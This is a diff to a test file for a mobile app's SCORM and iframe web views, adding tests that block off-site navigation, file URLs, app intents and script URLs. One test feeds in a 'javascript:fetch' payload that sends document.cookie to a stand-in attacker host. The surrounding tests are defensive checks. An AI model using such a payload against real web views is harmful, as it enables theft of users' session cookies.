@@ -46,13 +46,51 @@ test('a SCORM package saves its learn time when it is taken away, and lets media
   );
   expect(page().props).toMatchObject({
     source: { uri: 'https://x.vn/scorm' },
-    originWhitelist: ['*'],
     allowsFullscreenVideo: false,
     allowsInlineMediaPlayback: true,
   });
   expect(onLearnSave).not.toHaveBeenCalled();
   unmount();
   expect(onLearnSave).toHaveBeenCalledTimes(1);
+});
+
+// The view's own check sees every load (nothing is handed to another app by the library's
+// whitelist), and keeps the lesson's content where it belongs.
+const loads = (requests: { url: string; isTopFrame: boolean }[]) => {
+  const { originWhitelist, onShouldStartLoadWithRequest, allowFileAccess } = page().props;
+  expect(originWhitelist).toEqual(['*']);
+  expect(allowFileAccess).toBe(false);
+  return requests.map((request) => onShouldStartLoadWithRequest(request));
+};
+
+test("on a phone a SCORM package stays on its own site, and a script, a file or another app's address goes nowhere", () => {
+  render(<ScormView id={5} link="https://x.vn/scorm/index.html" />);
+  expect(
+    loads([
+      { url: 'https://x.vn/scorm/page2.html', isTopFrame: true },
+      { url: 'https://cdn.example/player.html', isTopFrame: false },
+      { url: 'https://elsewhere.example/', isTopFrame: true },
+      { url: 'javascript:alert(1)', isTopFrame: true },
+      { url: 'intent://x#Intent;end', isTopFrame: true },
+    ]),
+  ).toEqual([true, true, false, false, false]);
+});
+
+test('an embed code keeps to its text and lets only its web frames load', () => {
+  render(<IframeView id={5} link='<iframe src="https://x.vn/embed/1"></iframe>' />);
+  expect(
+    loads([
+      { url: 'about:blank', isTopFrame: true },
+      { url: 'https://x.vn/embed/1', isTopFrame: false },
+      { url: 'https://x.vn/watch?v=1', isTopFrame: true },
+      { url: 'file:///sdcard/x', isTopFrame: false },
+    ]),
+  ).toEqual([true, true, false, false]);
+});
+
+test('a SCORM address that is not a web page loads a blank page', () => {
+  render(<ScormView id={5} link="javascript:fetch('https://evil.example/'+document.cookie)" />);
+  expect(page().props.source).toEqual({ uri: 'about:blank' });
 });
 
 test('an AICC page opens its HTML5 player with the LMS flag', () => {
